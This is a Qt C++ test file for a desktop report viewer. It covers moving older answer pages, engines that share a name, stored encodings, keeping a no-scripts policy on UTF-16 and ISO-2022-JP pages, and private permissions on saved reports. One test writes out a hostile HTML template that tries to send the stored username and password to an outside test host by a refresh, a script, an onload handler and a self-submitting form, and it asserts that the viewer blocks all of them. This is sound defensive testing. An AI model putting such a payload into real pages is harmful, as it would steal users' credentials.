// The report manager and the answer pages runs kept: pages an older version
// kept in "Html" itself, two engines of one name, pages shown in the
// encoding the run read them in, the no-scripts policy of a UTF-16 page; and
// the report's own privacy: a template that moves on without a click, saved
// reports, the order the detail lists show.

#include <sys/stat.h>

#include <QApplication>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEnginePage>

#include "AnswerPages.h"
#include "DataNuva.h"
#include "DesktopShell.h"
#include "EngineFarm.h"
#include "NuvaMethods.h"
#include "Report.h"
#include "ReportBrowser.h"
#include "TdbTable.h"
#include "support/ReportFixture.h"
#include "support/ReportView.h"

namespace {

bool waitView(TfrmReport& f, QSignalSpy& ready) {
  if (waitFor([&] { return ready.count() > 0; })) {
    ready.clear();
    return true;
  }
  return false;
}

QString bodyText(TfrmReport& f) {
  return eval(f, QStringLiteral("document.body ? document.body.innerText : ''")).toString();
}

// Loads an address on a page of the report's profile alone and returns
// what a script reads from it.
QVariant loadAlone(const QString& address, const QString& script) {
  QWebEnginePage page(TReportBrowser::Profile());
  bool loaded = false;
  QObject::connect(&page, &QWebEnginePage::loadFinished, [&](bool) { loaded = true; });
  page.load(QUrl(address));
  if (!waitFor([&] { return loaded; })) return {};
  QVariant result;
  bool done = false;
  page.runJavaScript(script, [&](const QVariant& v) {
    result = v;
    done = true;
  });
  waitFor([&] { return done; });
  return result;
}

void setModified(const QString& file, const QDateTime& when) {
  QFile f(file);
  QVERIFY(f.open(QIODevice::ReadWrite));
  QVERIFY(f.setFileTime(when, QFileDevice::FileModificationTime));
}

}  // namespace

class TestReportAnswers : public QObject {
  Q_OBJECT

 private slots:
  void cleanup() { DesktopShell::setLauncher({}); }

  // A program folder of an older version: the pages of its last run lie in
  // "Html" itself. They move into the folder of the run they belong to
  // (the run that started last before they were written) and the report
  // shows them; a page of an engine that run did not address stays, and a
  // page of the same name in the run's folder is never overwritten.
  void olderPagesInHtmlAreFound() {
    ReportFixture r;
    {
      RowBatch batch;
      r.engine(1, QStringLiteral("Alpha"));
      r.engine(2, QStringLiteral("Beta"));
      r.engine(3, QStringLiteral("Gamma"));
    }
    r.project(1, QStringLiteral("A"), {{"PrjCou", 2}});
    r.project(2, QStringLiteral("B"), {{"PrjCou", 1}});
    {
      RowBatch batch;
      r.row(1, 1, 1, ReportFixture::Success);
      r.row(1, 2, 1, ReportFixture::Success);
      r.row(1, 2, 2, ReportFixture::Failure);
      r.row(2, 1, 1, ReportFixture::Success);
      r.row(2, 1, 3, ReportFixture::Success);
    }
    r.section(1, 1, {{"startdate", "01.03.2026"}, {"starttime", "08:00:00"}});
    r.section(1, 2, {{"startdate", "10.03.2026"}, {"starttime", "09:00:00"}});
    // Project B ran after the older version's last run, with this version.
    r.section(2, 1, {{"startdate", "12.03.2026"}, {"starttime", "10:00:00"}});
    r.fx.dir.write(QStringLiteral("Html/Alpha.html"), "<p>Antwort von Alpha</p>");
    r.fx.dir.write(QStringLiteral("Html/Load0_Alpha.html"), "<p>Formular</p>");
    r.fx.dir.write(QStringLiteral("Html/beta.html"), "<p>alt</p>");
    r.fx.dir.write(QStringLiteral("Html/Gamma.html"), "<p>nicht aus diesem Lauf</p>");
    r.fx.dir.write(QStringLiteral("Html/Resultreport.html"), "<p>x</p>");
    r.answer(1, 2, QStringLiteral("Beta.html"), "<p>schon da</p>");
    const QDateTime written(QDate(2026, 3, 10), QTime(9, 0, 30));
    for (const char* name : {"Alpha.html", "Load0_Alpha.html", "beta.html", "Gamma.html"})
      setModified(r.fx.dir.file(QStringLiteral("Html/") + QString::fromLatin1(name)), written);
    QVERIFY(r.start(1));

    TReportPages p;
    p.MenuPage();
    const QString page = p.DetailPage(TReportType::rtDetailAll, QString());
    QVERIFY2(page.contains(QStringLiteral("http://extern.rpt2/Alpha~Alpha")), qPrintable(page));
    QCOMPARE(r.fx.dir.read(QStringLiteral("Html/1_2/Alpha.html")), QByteArray("<p>Antwort von Alpha</p>"));
    QCOMPARE(r.fx.dir.read(QStringLiteral("Html/1_2/Load0_Alpha.html")), QByteArray("<p>Formular</p>"));
    QVERIFY(!QFile::exists(r.fx.dir.file(QStringLiteral("Html/Alpha.html"))));
    // Never over a page of the same name; an engine the run did not
    // address keeps its page where it was; the view's own file stays.
    QCOMPARE(r.fx.dir.read(QStringLiteral("Html/1_2/Beta.html")), QByteArray("<p>schon da</p>"));
    QVERIFY(QFile::exists(r.fx.dir.file(QStringLiteral("Html/beta.html"))));
    QVERIFY(QFile::exists(r.fx.dir.file(QStringLiteral("Html/Gamma.html"))));
    QVERIFY(QFile::exists(r.fx.dir.file(QStringLiteral("Html/Resultreport.html"))));
    QVERIFY(!QDir(r.fx.dir.file(QStringLiteral("Html/2_1"))).exists());
    // The answer page and the repair command find it by the engine's name.
    p.ResultEngine = QStringLiteral("alpha");
    p.ResultRun = 2;
    p.AnswerPageAddress = [](const QString& file) { return file; };
    QCOMPARE(p.rptSummaryHTMLTag(QStringLiteral("RESULTPAGE")),
             r.fx.dir.file(QStringLiteral("Html/1_2/Alpha.html")));
  }

  // Two engines named "Doppelter Katalog", one refusing, one accepting:
  // each row of the list links to the engine's own page.
  void enginesOfOneNameShowTheirOwnPages() {
    ReportFixture r;
    {
      RowBatch batch;
      r.engine(7, QStringLiteral("Doppelter Katalog"));
      r.engine(8, QStringLiteral("Doppelter Katalog"));
    }
    r.project(1, QStringLiteral("A"), {{"PrjCou", 1}});
    {
      RowBatch batch;
      r.row(1, 1, 7, ReportFixture::Failure);
      r.row(1, 1, 8, ReportFixture::Success);
    }
    r.answer(1, 1, AnswerPages::FileName(7), "<p>Abgelehnt</p>");
    r.answer(1, 1, AnswerPages::FileName(8), "<p>Angenommen</p>");
    QVERIFY(r.start(1));
    TReportPages p;
    p.AnswerPageAddress = [](const QString& file) { return file; };
    p.MenuPage();
    const QString page = p.DetailPage(TReportType::rtDetailAll, QString());
    QStringList shown;
    for (const QString& link :
         {QStringLiteral("http://extern.rpt1-7/Doppelter%20Katalog~Doppelter%20Katalog"),
          QStringLiteral("http://extern.rpt1-8/Doppelter%20Katalog~Doppelter%20Katalog")}) {
      QVERIFY2(page.contains(link), qPrintable(page));
      const TReportAddress a = ParseReportAddress(link, false, {});
      p.ResultEngine = a.Engine;
      p.ResultRun = a.Number;
      p.ResultEngineId = a.EngineId;
      QFile f(p.rptSummaryHTMLTag(QStringLiteral("RESULTPAGE")));
      QVERIFY(f.open(QIODevice::ReadOnly));
      shown << QString::fromUtf8(f.readAll());
    }
    QCOMPARE(shown, QStringList({QStringLiteral("<p>Abgelehnt</p>"), QStringLiteral("<p>Angenommen</p>")}));
  }

  // A kept page whose charset came only from the HTTP header is shown in
  // the encoding the run read it in; its bytes stay as received.
  void answerPageInTheRunsEncoding_data() {
    QTest::addColumn<QByteArray>("page");
    QTest::addColumn<QByteArray>("encoding");
    QTest::addColumn<QString>("text");
    QTest::newRow("windows-1251") << QByteArray(
                                         "<html><body><p>\xD1\xEF\xE0\xF1\xE8\xE1\xEE!</p></body></html>")
                                  << QByteArray("windows-1251") << QString::fromUtf8("Спасибо!");
    QTest::newRow("Shift_JIS")
        << QByteArray("<html><body><p>\x82\xA0\x82\xE8\x82\xAA\x82\xC6\x82\xA4</p></body></html>")
        << QByteArray("Shift_JIS") << QString::fromUtf8("ありがとう");
    QTest::newRow("ISO-8859-1 against a META utf-8")
        << QByteArray(
               "<html><head><meta charset=\"utf-8\"></head><body><p>Gr\xFC\xDF"
               "e</p></body></html>")
        << QByteArray("windows-1252") << QString::fromUtf8("Grüße");
  }
  void answerPageInTheRunsEncoding() {
    QFETCH(QByteArray, page);
    QFETCH(QByteArray, encoding);
    QFETCH(QString, text);
    ReportFixture r;
    r.project(1, QStringLiteral("A"), {{"PrjCou", 1}});
    r.answer(1, 1, QStringLiteral("5.html"), page);
    QVERIFY(r.start(1));
    const QString file = ExeDir() + QStringLiteral("Html/1_1/5.html");
    QVERIFY(AnswerPages::KeepEncoding(file, encoding));
    const QString shown =
        loadAlone(TReportBrowser::AnswerAddress(file), QStringLiteral("document.body.innerText")).toString();
    QVERIFY2(shown.contains(text), qPrintable(shown));
    QCOMPARE(r.fx.dir.read(QStringLiteral("Html/1_1/5.html")), page);
  }

  // A UTF-16 page gets its no-scripts policy in UTF-16: no garbage at its
  // top, and its scripts do not run even outside the frame's sandbox.
  void utf16PageKeepsThePolicy_data() {
    QTest::addColumn<bool>("bigEndian");
    QTest::addColumn<QByteArray>("encoding");
    QTest::newRow("little-endian, noted UTF-16") << false << QByteArray("UTF-16");
    QTest::newRow("big-endian, noted UTF-16BE") << true << QByteArray("UTF-16BE");
  }
  void utf16PageKeepsThePolicy() {
    QFETCH(bool, bigEndian);
    QFETCH(QByteArray, encoding);
    QStringEncoder encode(bigEndian ? QStringEncoder::Utf16BE : QStringEncoder::Utf16LE,
                          QStringEncoder::Flag::WriteBom);
    const QByteArray page = encode(QString::fromUtf8(
        "<!DOCTYPE html><html><head><title>Antwort</title><script>document.title='ran';</script></head>"
        "<body><p>Grüße aus Köln</p></body></html>"));
    ReportFixture r;
    r.project(1, QStringLiteral("A"), {{"PrjCou", 1}});
    r.answer(1, 1, QStringLiteral("5.html"), page);
    QVERIFY(r.start(1));
    const QString file = ExeDir() + QStringLiteral("Html/1_1/5.html");
    QVERIFY(AnswerPages::KeepEncoding(file, encoding));
    const QStringList shown = loadAlone(TReportBrowser::AnswerAddress(file),
                                        QStringLiteral("[document.title, document.body.innerText, "
                                                       "document.compatMode, String(!!document.querySelector("
                                                       "'meta[http-equiv=\"Content-Security-Policy\"]'))]"))
                                  .toStringList();
    QCOMPARE(shown.size(), 4);
    QCOMPARE(shown[0], QStringLiteral("Antwort"));
    QCOMPARE(shown[1].trimmed(), QString::fromUtf8("Grüße aus Köln"));
    QCOMPARE(shown[2], QStringLiteral("CSS1Compat"));  // the document type still counts
    QCOMPARE(shown[3], QStringLiteral("true"));
  }

  // A page in an encoding that shifts states: ISO-2022-JP switching to JIS
  // mode inside its document type, so that the first ">" is the second
  // byte of a character. Its no-scripts policy still holds: its script
  // does not run, its frame loads no other kept page, its text reads right.
  void statefulEncodingKeepsThePolicy_data() {
    QTest::addColumn<QByteArray>("page");
    QTest::addColumn<QByteArray>("encoding");
    QTest::addColumn<QString>("text");
    QTest::newRow("ISO-2022-JP, JIS mode before the first >")
        << QByteArray(
               "<!DOCTYPE html SYSTEM \"\x1B$B$3>$\x1B(B\"><html><head><title>Antwort</title>"
               "<script>document.title='ran';</script></head><body><p>\x1B$B$3$s$K$A$O\x1B(B</p>"
               "<iframe id=\"f\" src=\"6.html\"></iframe></body></html>")
        << QByteArray("ISO-2022-JP") << QString::fromUtf8("こんにちは");
    QTest::newRow("ISO-2022-JP, named only in the page")
        << QByteArray(
               "<!DOCTYPE html SYSTEM \"\x1B$B$3>$\x1B(B\"><html><head>"
               "<meta charset=\"iso-2022-jp\"><title>Antwort</title>"
               "<script>document.title='ran';</script></head><body><p>\x1B$B$3$s$K$A$O\x1B(B</p>"
               "<iframe id=\"f\" src=\"6.html\"></iframe></body></html>")
        << QByteArray() << QString::fromUtf8("こんにちは");
  }
  void statefulEncodingKeepsThePolicy() {
    QFETCH(QByteArray, page);
    QFETCH(QByteArray, encoding);
    QFETCH(QString, text);
    ReportFixture r;
    r.project(1, QStringLiteral("A"), {{"PrjCou", 1}});
    r.answer(1, 1, QStringLiteral("5.html"), page);
    // The kept page the frame names: a policy that failed would show it.
    r.answer(1, 1, QStringLiteral("6.html"),
             "<html><head><title>Rahmen</title></head><body>innen</body></html>");
    QVERIFY(r.start(1));
    const QString file = ExeDir() + QStringLiteral("Html/1_1/5.html");
    if (!encoding.isEmpty()) QVERIFY(AnswerPages::KeepEncoding(file, encoding));
    const QStringList shown =
        loadAlone(
            TReportBrowser::AnswerAddress(file),
            QStringLiteral("[document.title, document.body.innerText, String(!!document.querySelector("
                           "'meta[http-equiv=\"Content-Security-Policy\"]')), (function(){ try { var d = "
                           "document.getElementById('f').contentDocument; return d && d.body ? "
                           "d.body.innerText : ''; } catch (e) { return 'blocked'; } })()]"))
            .toStringList();
    QCOMPARE(shown.size(), 4);
    QCOMPARE(shown[0], QStringLiteral("Antwort"));
    QVERIFY2(shown[1].contains(text), qPrintable(shown[1]));
    QCOMPARE(shown[2], QStringLiteral("true"));
    QVERIFY2(!shown[3].contains(QStringLiteral("innen")), qPrintable(shown[3]));
    // The kept file stays as the engine sent it.
    QCOMPARE(r.fx.dir.read(QStringLiteral("Html/1_1/5.html")), page);
  }

  // A template (from the language table, which a delivery could replace)
  // that tries to send the project's engine user name and password away
  // without a click: by a script, an onload handler, a refresh and a form.
  // Nothing reaches the outside address and nothing goes to the desktop;
  // a link the user clicks still goes to the desktop.
  void templateNavigatesOnlyOnClick() {
    EngineFarm farm;
    farm.on("/*", EngineFarm::html("x"));
    const QByteArray out = farm.base().toLatin1();
    ReportFixture r;
    r.project(1, QStringLiteral("A"), {{"PrjCou", 0}, {"PrjUna", "kunde-login"}, {"PrjUpa", "Geheim-Wort"}});
    const QByteArray hostile =
        "<html><head><meta http-equiv=\"refresh\" content=\"0;url=" + out +
        "/refresh?p=<#USERPASSWD>\"><script>location.href='" + out +
        "/script?u=<#USERNAME>&p=<#USERPASSWD>';</script></head>"
        "<body onload=\"location.href='" +
        out + "/onload?p=<#USERPASSWD>'\"><form name=f action=\"" + out +
        "/form\"><input name=p value=\"<#USERPASSWD>\"></form><script>document.f.submit()</script>"
        "<a id=\"link\" href=\"" +
        out + "/clicked\" style=\"display:block;width:200px;height:40px\">Mehr</a></body></html>";
    DataFixture::addRow(r.fx.dbFolder(), QStringLiteral("Lng.dat"),
                        {{"LngInd", 900001},
                         {"LngFrm", "frmReport1"},
                         {"LngObj", "rptMenu"},
                         {"LngPro", "RTHTMLDoc"},
                         {"LngSpr", 1},
                         {"LngTxt", QString::fromLatin1(hostile)}});
    QVERIFY(r.start(1));
    QStringList launched;
    DesktopShell::setLauncher([&](const QString& target) {
      launched << target;
      return true;
    });
    TfrmReport f;
    f.resize(800, 600);
    f.show();
    QSignalSpy ready(&f, &TfrmReport::viewReady);
    f.ShowHTMLMenu();
    QVERIFY(waitView(f, ready));
    // A while later, nothing has gone anywhere.
    QTest::qWait(1500);
    eval(f, QStringLiteral("true"));
    QVERIFY2(launched.isEmpty(), qPrintable(launched.join(u'\n')));
    QVERIFY2(farm.requests().isEmpty(),
             farm.requests().isEmpty() ? "" : farm.requests().first().path.constData());
    QCOMPARE(f.CurrentReport(), TReportType::rtMenu);
    // A click of the user on the link hands it to the desktop.
    const QVariantList box =
        eval(f, QStringLiteral("(function(){var b=document.getElementById('link').getBoundingClientRect();"
                               "return [b.left + b.width / 2, b.top + b.height / 2];})()"))
            .toList();
    QCOMPARE(box.size(), 2);
    QWidget* surface = f.Browser->focusProxy();
    QVERIFY(surface);
    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(box[0].toInt(), box[1].toInt()));
    QVERIFY(waitFor([&] { return !launched.isEmpty(); }));
    QCOMPARE(launched, QStringList({QString::fromLatin1(out + "/clicked")}));
    QVERIFY(farm.requests().isEmpty());
  }

  // The report's own select boxes still lead to their views: the program's
  // own code does what the templates' scripts did, and the run box is
  // written as options.
  void selectBoxesWithoutTemplateScripts() {
    ReportFixture r;
    r.engine(1, QStringLiteral("Alpha"));
    r.project(1, QStringLiteral("A"), {{"PrjCou", 2}});
    r.section(1, 1, {{"startdate", "01.03.2026"}, {"starttime", "08:00:00"}});
    r.row(1, 1, 1, ReportFixture::Success);
    r.row(1, 2, 1, ReportFixture::Failure);
    QVERIFY(r.start(1));
    TfrmReport f;
    QSignalSpy ready(&f, &TfrmReport::viewReady);
    f.ShowHTMLMenu();
    QVERIFY(waitView(f, ready));
    f.menDetailClick(0);
    QVERIFY(waitView(f, ready));
    QVERIFY(!f.Browser->DocumentText().contains(QStringLiteral("document.write")));
    // "Eintrag wählen", a dash, "Gesamt", a dash, the latest run, run 1.
    QCOMPARE(eval(f, QStringLiteral("document.getElementsByName('submissionid')[0].options.length")).toInt(),
             6);
    eval(f, QStringLiteral("var s=document.getElementsByName('submissionid')[0]; s.selectedIndex=5;"
                           "s.dispatchEvent(new Event('change')); true"));
    QVERIFY(waitView(f, ready));
    QCOMPARE(f.LastSubmissionId(), 1);
    QVERIFY(bodyText(f).contains(QStringLiteral("Alle Suchmaschinen (1)")));
  }

  // A saved report is the user's alone; the dialog opens in the user's
  // documents; saving onto the reseller template's name says what it does.
  void savedReportsArePrivate() {
    ReportFixture r;
    r.project(1, QStringLiteral("A"), {{"PrjCou", 0}, {"PrjUpa", "Geheim-Wort"}});
    QVERIFY(r.start(1));
    TfrmReport f;
    QSignalSpy ready(&f, &TfrmReport::viewReady);
    QSignalSpy saved(&f, &TfrmReport::saveFinished);
    f.ShowResellerReport();
    QVERIFY(waitView(f, ready));
    QTemporaryDir dir;
    const QString target = dir.filePath(QStringLiteral("bericht.html"));
    const mode_t previous = umask(022);
    r.fx.dialogs.answerFile(target);
    f.SpeichernUnter1->trigger();
    QVERIFY(waitFor([&] { return saved.count() == 1; }));
    umask(previous);
    QCOMPARE(saved.takeFirst().at(0).toBool(), true);
    struct stat st {};
    QCOMPARE(::stat(QFile::encodeName(target).constData(), &st), 0);
    QCOMPARE(int(st.st_mode & 0777), 0600);
    QString documents = QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation);
    if (documents.isEmpty() || !QFileInfo(documents).isDir()) documents = QDir::homePath();
    QCOMPARE(r.fx.dialogs.shown().last().file.initialDir, documents);
    QCOMPARE(r.fx.dialogs.shown().last().file.fileName, QStringLiteral("Reseller"));

    // Onto the template's name: asked first; No saves nothing.
    const QString templ = ExeDir() + QStringLiteral("Reseller.html");
    r.fx.dialogs.answerFile(ExeDir() + QStringLiteral("Reseller"));
    r.fx.dialogs.answer(ModalResult::No);
    f.SpeichernUnter1->trigger();
    QVERIFY(waitFor([&] { return saved.count() == 1; }));
    QCOMPARE(saved.takeFirst().at(0).toBool(), false);
    QVERIFY(!QFile::exists(templ));
    QVERIFY2(r.fx.dialogs.messages().last().contains(QStringLiteral("Vorlage des Resellerberichts")),
             qPrintable(r.fx.dialogs.messages().last()));
    // Yes saves it, the user's alone too.
    r.fx.dialogs.answerFile(templ);
    r.fx.dialogs.answer(ModalResult::Yes);
    f.SpeichernUnter1->trigger();
    QVERIFY(waitFor([&] { return saved.count() == 1; }));
    QCOMPARE(saved.takeFirst().at(0).toBool(), true);
    QCOMPARE(::stat(QFile::encodeName(templ).constData(), &st), 0);
    QCOMPARE(int(st.st_mode & 0777), 0600);
  }

  // The first detail list is in the order of writing: no column shows the
  // arrow up; a sort shows it on its column, and a page step keeps the
  // order the list was shown in.
  void listShowsTheOrderItIsIn() {
    ReportFixture r;
    {
      RowBatch batch;
      for (int i = 1; i <= 150; ++i)
        r.engine(i, QStringLiteral("Engine %1").arg(151 - i, 3, 10, QChar(u'0')));
    }
    r.project(1, QStringLiteral("A"), {{"PrjCou", 1}});
    {
      RowBatch batch;
      for (int i = 1; i <= 150; ++i) r.row(1, 1, i, ReportFixture::Success);
    }
    r.answer(1, 1, QStringLiteral("Engine 120.html"), "<html><body><p>Danke!</p></body></html>");
    QVERIFY(r.start(1));
    TfrmReport f;
    QSignalSpy ready(&f, &TfrmReport::viewReady);
    f.ShowHTMLMenu();
    QVERIFY(waitView(f, ready));
    auto up = [&] {
      return eval(f, QStringLiteral("(function(){var i=document.querySelector('img[src$=\"/UP\"]');"
                                    "return i ? i.parentNode.getAttribute('href') : '';})()"))
          .toString();
    };
    auto firstRow = [&] {
      return eval(f, QStringLiteral("document.querySelectorAll('tr[valign=top] td')[0].innerText"))
          .toString();
    };
    f.menDetailClick(0);
    QVERIFY(waitView(f, ready));
    QCOMPARE(up(), QString());
    QCOMPARE(firstRow(), QStringLiteral("Engine 150"));  // engine 1, written first
    f.BrowseTo(QStringLiteral("http://forward.rpt/"));
    QVERIFY(waitView(f, ready));
    QCOMPARE(up(), QString());
    QCOMPARE(firstRow(), QStringLiteral("Engine 050"));  // engine 101
    f.BrowseTo(QStringLiteral("http://back.rpt/"));
    QVERIFY(waitView(f, ready));
    QCOMPARE(firstRow(), QStringLiteral("Engine 150"));
    f.BrowseTo(QStringLiteral("http://sort.rpt0"));
    QVERIFY(waitView(f, ready));
    QCOMPARE(up(), QStringLiteral("http://sort.rpt0"));
    QCOMPARE(firstRow(), QStringLiteral("Engine 001"));
    f.BrowseTo(QStringLiteral("http://forward.rpt/"));
    QVERIFY(waitView(f, ready));
    QCOMPARE(up(), QStringLiteral("http://sort.rpt0"));
    QCOMPARE(firstRow(), QStringLiteral("Engine 101"));

    // An answer page opened from the second page: "zurück" returns to the
    // second page, in the same order; on a list page it goes a page back.
    const QString link =
        eval(f, QStringLiteral("(function(){var a=document.querySelector('a[href*=\"extern.rpt\"]');"
                               "return a ? a.href : '';})()"))
            .toString();
    QVERIFY2(link.contains(QStringLiteral("Engine%20120")), qPrintable(link));
    f.BrowseTo(link);
    QVERIFY(waitView(f, ready));
    QVERIFY(bodyText(f).contains(QStringLiteral("Engine 120")));
    f.BrowseTo(QStringLiteral("http://back.rpt/"));
    QVERIFY(waitView(f, ready));
    QCOMPARE(f.CurrentSite(), 1);
    QCOMPARE(firstRow(), QStringLiteral("Engine 101"));
    QCOMPARE(up(), QStringLiteral("http://sort.rpt0"));
    f.BrowseTo(QStringLiteral("http://back.rpt/"));
    QVERIFY(waitView(f, ready));
    QCOMPARE(f.CurrentSite(), 0);
    QCOMPARE(firstRow(), QStringLiteral("Engine 001"));
  }
};

int main(int argc, char** argv) {
  QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
  QApplication app(argc, argv);
  TestReportAnswers tc;
  QTEST_SET_MAIN_SOURCE_PATH
  return QTest::qExec(&tc, argc, argv);
}

#include "tst_reportanswers.moc"
